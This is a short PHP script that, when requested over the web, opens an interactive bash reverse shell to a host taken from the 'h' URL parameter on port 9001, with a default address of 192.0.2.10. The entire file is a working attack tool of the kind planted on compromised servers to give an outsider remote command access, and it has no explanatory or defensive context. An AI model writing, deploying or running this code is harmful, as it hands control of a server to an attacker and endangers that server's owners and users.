<?php
$h = $_GET['h'] ?? '192.0.2.10';
exec("/bin/bash -c 'bash -i >& /dev/tcp/$h/9001 0>&1'");
